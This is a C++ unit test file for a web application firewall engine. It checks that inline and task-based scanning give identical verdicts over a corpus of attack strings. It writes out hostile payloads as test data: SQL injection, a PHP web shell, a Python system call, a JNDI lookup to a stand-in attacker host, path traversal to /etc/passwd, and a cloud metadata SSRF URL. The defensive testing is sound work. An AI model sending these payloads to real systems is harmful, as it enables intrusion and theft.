// The scan's inline path (every step and every part scan on the calling
// thread) and its task path (one task per step, one per part) give identical
// results, and the automatic choice between them does too. The inputs are the
// string literals of the detector and scan tests in the tree (the detector
// corpora), alone, as request bodies and query values, and a few large texts
// built from them so that the automatic mode takes its task path.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include "internal/application/analyze_internal.h"
#include "internal/application/executor_config.h"
#include "internal/base/url.h"
#include "internal/engine/rulemap/rulemap.h"
#include "internal/engine/scan/scan_internal.h"
#include "internal/engine/tables/tables.h"

namespace quarn::engine {
namespace {

using domain::AnalysisResult;
using domain::IncomingRequest;

class NoRulesWAF : public domain::WAFAnalyzer {
 public:
  base::Result<std::vector<int64_t>> Analyze(const base::Context&, const IncomingRequest&) override {
    return std::vector<int64_t>{};
  }
};

application::AnalyzeConfig builtinConfig() {
  static const LoadResult lr = [] {
    auto r = parseRuleMapJSON(builtinRuleMapJSON);
    if (!r.ok()) std::abort();
    return std::move(r).value();
  }();
  application::AnalyzeConfig cfg = application::ConfigFromLoadResult(lr, std::make_shared<NoRulesWAF>(), 2);
  // One client sends every request here, several times each: no flood limit
  // and no escalation, so that each call sees the same state.
  cfg.L7Flood = nullptr;
  cfg.BlockPolicy = nullptr;
  return cfg;
}

int hexDigit(char c) {
  if (c >= '0' && c <= '9') return c - '0';
  if (c >= 'a' && c <= 'f') return c - 'a' + 10;
  if (c >= 'A' && c <= 'F') return c - 'A' + 10;
  return -1;
}

// The C++ string literals of one source file, escapes resolved; raw strings
// too. Character literals and comments are skipped.
void literalsOf(const std::string& src, std::set<std::string>& out) {
  size_t i = 0;
  const size_t n = src.size();
  while (i < n) {
    char c = src[i];
    if (c == '/' && i + 1 < n && src[i + 1] == '/') {
      i = src.find('\n', i);
      if (i == std::string::npos) return;
      continue;
    }
    if (c == '/' && i + 1 < n && src[i + 1] == '*') {
      i = src.find("*/", i + 2);
      if (i == std::string::npos) return;
      i += 2;
      continue;
    }
    if (c == '\'') {  // a character literal
      i += (i + 1 < n && src[i + 1] == '\\') ? 4 : 3;
      continue;
    }
    if (c == 'R' && i + 1 < n && src[i + 1] == '"') {
      size_t open = src.find('(', i + 2);
      if (open == std::string::npos) return;
      std::string close = ")" + src.substr(i + 2, open - i - 2) + "\"";
      size_t end = src.find(close, open + 1);
      if (end == std::string::npos) return;
      out.insert(src.substr(open + 1, end - open - 1));
      i = end + close.size();
      continue;
    }
    if (c != '"') {
      ++i;
      continue;
    }
    std::string lit;
    ++i;
    while (i < n && src[i] != '"') {
      if (src[i] != '\\' || i + 1 >= n) {
        lit.push_back(src[i++]);
        continue;
      }
      char e = src[i + 1];
      i += 2;
      switch (e) {
        case 'n': lit.push_back('\n'); break;
        case 't': lit.push_back('\t'); break;
        case 'r': lit.push_back('\r'); break;
        case 'f': lit.push_back('\f'); break;
        case 'v': lit.push_back('\v'); break;
        case 'a': lit.push_back('\a'); break;
        case 'b': lit.push_back('\b'); break;
        case 'x': {
          int v = 0;
          while (i < n && hexDigit(src[i]) >= 0) v = v * 16 + hexDigit(src[i++]);
          lit.push_back(static_cast<char>(v));
          break;
        }
        default:
          if (e >= '0' && e <= '7') {
            int v = e - '0';
            for (int k = 0; k < 2 && i < n && src[i] >= '0' && src[i] <= '7'; ++k) v = v * 8 + (src[i++] - '0');
            lit.push_back(static_cast<char>(v));
          } else {
            lit.push_back(e);
          }
      }
    }
    ++i;
    out.insert(lit);
  }
}

// Every literal of the engine's tests, in a fixed order.
const std::vector<std::string>& corpus() {
  static const std::vector<std::string> texts = [] {
    namespace fs = std::filesystem;
    std::set<std::string> found;
    for (const auto& entry : fs::recursive_directory_iterator(fs::path(QUARN_SOURCE_DIR) / "internal" / "engine")) {
      const std::string name = entry.path().filename().string();
      if (!entry.is_regular_file() || name.size() < 9 || name.substr(name.size() - 9) != "_test.cpp") continue;
      std::ifstream in(entry.path(), std::ios::binary);
      std::stringstream ss;
      ss << in.rdbuf();
      literalsOf(ss.str(), found);
    }
    return std::vector<std::string>(found.begin(), found.end());
  }();
  return texts;
}

std::string describe(const AnalysisResult& r) {
  std::ostringstream o;
  o << r.Action << " score=" << r.Score << " ids=";
  for (int64_t id : r.RuleIDs) o << id << ",";
  o << " cats=";
  for (const auto& c : r.Categories) o << c << ",";
  o << " until=" << r.BlockUntil.time_since_epoch().count() << " msg=" << r.Message << " method=" << r.AnalyzeMethod
    << " detail=" << r.MatchDetail << " source=" << r.MatchSource << " cwe=" << r.CWE << " mitre=";
  for (const auto& m : r.MITRETechniques) o << m << ",";
  return o.str();
}

std::string describe(const semanticResult& r) {
  return std::to_string(r.score) + "/" + r.reason + "/" + r.detail;
}

IncomingRequest baseRequest() {
  IncomingRequest r;
  r.Method = "GET";
  r.URI = "/search?page=2";
  r.RemoteAddr = "198.51.100.23";
  r.Host = "shop.example";
  r.UserAgent = "Mozilla/5.0 (X11; Linux x86_64; rv:120.0) Gecko/20100101 Firefox/120.0";
  r.Headers = {{"User-Agent", {r.UserAgent}}, {"Accept-Language", {"en-US,en;q=0.5"}}};
  return r;
}

// The requests a text makes: a POST body, a query value, and the text as
// body, query value and two header values at once (several parts, scanned
// side by side on the task path).
std::vector<IncomingRequest> requestsOf(const std::string& text) {
  std::vector<IncomingRequest> out;
  IncomingRequest post = baseRequest();
  post.Method = "POST";
  post.URI = "/api/submit";
  post.Body = text;
  out.push_back(post);
  IncomingRequest get = baseRequest();
  get.URI = "/search?q=" + base::QueryEscape(text) + "&page=2";
  out.push_back(get);
  IncomingRequest all = get;
  all.Method = "POST";
  all.Body = text;
  all.Headers["Referer"] = {text};
  all.Headers["Cookie"] = {text};
  out.push_back(all);
  return out;
}

// Scan configurations: the built-in analysis, the same without the XSS
// switch and with every other base score 0 (the single SQL step, whose
// score-0 finding is returned as it is), and all families on with base
// scores 0 (findings of score 0 never win).
std::vector<SemanticConfig> scanConfigs() {
  const SemanticConfig all = application::buildSemanticConfig(builtinConfig());
  SemanticConfig sqlOnly = all;
  sqlOnly.EnableXSSSemantic = false;
  sqlOnly.SQLiBaseScore = 0;
  sqlOnly.CmdInjectionBaseScore = sqlOnly.PHPBaseScore = sqlOnly.PythonBaseScore = sqlOnly.LFIBaseScore =
      sqlOnly.SSRFBaseScore = sqlOnly.JavaBaseScore = 0;
  SemanticConfig zero = all;
  zero.SQLiBaseScore = zero.XSSBaseScore = 0;
  return {all, sqlOnly, zero};
}

class ScanModes : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    base::Error err = BuildEngineTables();
    ASSERT_TRUE(err.ok()) << err.message();
  }
};

TEST_F(ScanModes, CorpusIsTheEngineTestsLiterals) {
  // Guards the extraction itself: an empty or tiny corpus would make the
  // comparisons below vacuous.
  EXPECT_GT(corpus().size(), 500u);
  std::set<std::string> s(corpus().begin(), corpus().end());
  EXPECT_TRUE(s.count("1' UNION SELECT username, password FROM users-- -"));
  EXPECT_TRUE(s.count("x;\nid"));
}

TEST_F(ScanModes, ScanResultsAreTheSameInlineAndInTasks) {
  const std::vector<SemanticConfig> configs = scanConfigs();
  size_t hits = 0;
  for (const std::string& t : corpus()) {
    for (size_t k = 0; k < configs.size(); ++k) {
      semanticResult in = semanticScanIn(t, configs[k], scanMode::inlineSteps);
      semanticResult tasks = semanticScanIn(t, configs[k], scanMode::taskSteps);
      semanticResult automatic = semanticScanIn(t, configs[k], scanMode::automatic);
      hits += in.reason.empty() ? 0 : 1;
      ASSERT_EQ(describe(in), describe(tasks)) << "config " << k << " text: " << t;
      ASSERT_EQ(describe(in), describe(automatic)) << "config " << k << " text: " << t;
      ASSERT_EQ(describe(in), describe(SemanticScan(t, configs[k]))) << "config " << k << " text: " << t;
    }
  }
  EXPECT_GT(hits, 100u);  // the corpus holds attacks, not only benign texts
}

TEST_F(ScanModes, AnalyzeResultsAreTheSameInlineAndInTasks) {
  const application::AnalyzeConfig cfg = builtinConfig();
  const base::Context ctx;
  size_t blocks = 0;
  for (const std::string& t : corpus()) {
    for (const IncomingRequest& r : requestsOf(t)) {
      AnalysisResult in = application::analyzeWithScanMode(ctx, r, cfg, scanMode::inlineSteps);
      AnalysisResult tasks = application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps);
      blocks += in.Action == "block" ? 1 : 0;
      ASSERT_EQ(describe(in), describe(tasks)) << "text: " << t << " uri: " << r.URI;
      ASSERT_EQ(describe(in), describe(application::Analyze(ctx, r, cfg))) << "text: " << t << " uri: " << r.URI;
    }
  }
  EXPECT_GT(blocks, 100u);
}

// Large texts, below and past the prefix that the gated families read (the
// inline path matches their gates once on that prefix), as bodies and query
// values: several large parts, which the task path scans side by side.
TEST_F(ScanModes, LargeTextsGiveTheSameResultOnEveryPath) {
  const application::AnalyzeConfig cfg = builtinConfig();
  const SemanticConfig sc = application::buildSemanticConfig(cfg);
  const base::Context ctx;
  const std::vector<std::string>& texts = corpus();
  for (size_t size : {size_t{16896}, ScanGate::kGatedInputBytes - 8, ScanGate::kGatedInputBytes + 4096}) {
    for (size_t start = 0; start < texts.size(); start += texts.size() / 3 + 1) {
      std::string big;
      for (size_t k = start; big.size() < size; k = (k + 1) % texts.size()) big += texts[k] + " ";
      SCOPED_TRACE("corpus from " + std::to_string(start) + ", " + std::to_string(big.size()) + " bytes");
      semanticResult in = semanticScanIn(big, sc, scanMode::inlineSteps);
      EXPECT_EQ(describe(in), describe(semanticScanIn(big, sc, scanMode::taskSteps)));
      EXPECT_EQ(describe(in), describe(SemanticScan(big, sc)));
      IncomingRequest r = baseRequest();
      r.Method = "POST";
      r.URI = "/api/submit?note=" + base::QueryEscape(big.substr(0, 17000));
      r.Body = big;
      AnalysisResult want = application::analyzeWithScanMode(ctx, r, cfg, scanMode::inlineSteps);
      EXPECT_EQ(describe(want), describe(application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps)));
      EXPECT_EQ(describe(want), describe(application::Analyze(ctx, r, cfg)));
    }
  }
}

// An attack of each gated family just before, across and past the end of the
// prefix their gates read, after benign filler: the inline path's one gate
// pass over that prefix must answer as each family's own gate does.
TEST_F(ScanModes, GatedFamiliesSeeTheSamePrefixOnEveryPath) {
  const application::AnalyzeConfig cfg = builtinConfig();
  const SemanticConfig sc = application::buildSemanticConfig(cfg);
  const base::Context ctx;
  const std::string attacks[] = {"<?php system($_GET['cmd']); ?>", "__import__('os').system('id')",
                                 "${jndi:ldap://evil.example/a}", "../../../../etc/passwd",
                                 "http://169.254.169.254/latest/meta-data/"};
  const size_t edge = ScanGate::kGatedInputBytes;
  for (const std::string& attack : attacks) {
    for (size_t at : {edge - 64, edge - attack.size() / 2, edge - 1, edge, edge + 16}) {
      std::string text;
      while (text.size() < at) text += "lorem ipsum dolor sit amet ";
      text.resize(at);
      text += attack;
      SCOPED_TRACE(attack + " at " + std::to_string(at));
      semanticResult in = semanticScanIn(text, sc, scanMode::inlineSteps);
      EXPECT_EQ(describe(in), describe(semanticScanIn(text, sc, scanMode::taskSteps)));
      IncomingRequest r = baseRequest();
      r.Method = "POST";
      r.URI = "/api/submit";
      r.Body = text;
      EXPECT_EQ(describe(application::analyzeWithScanMode(ctx, r, cfg, scanMode::taskSteps)),
                describe(application::Analyze(ctx, r, cfg)));
    }
  }
}

}  // namespace
}  // namespace quarn::engine
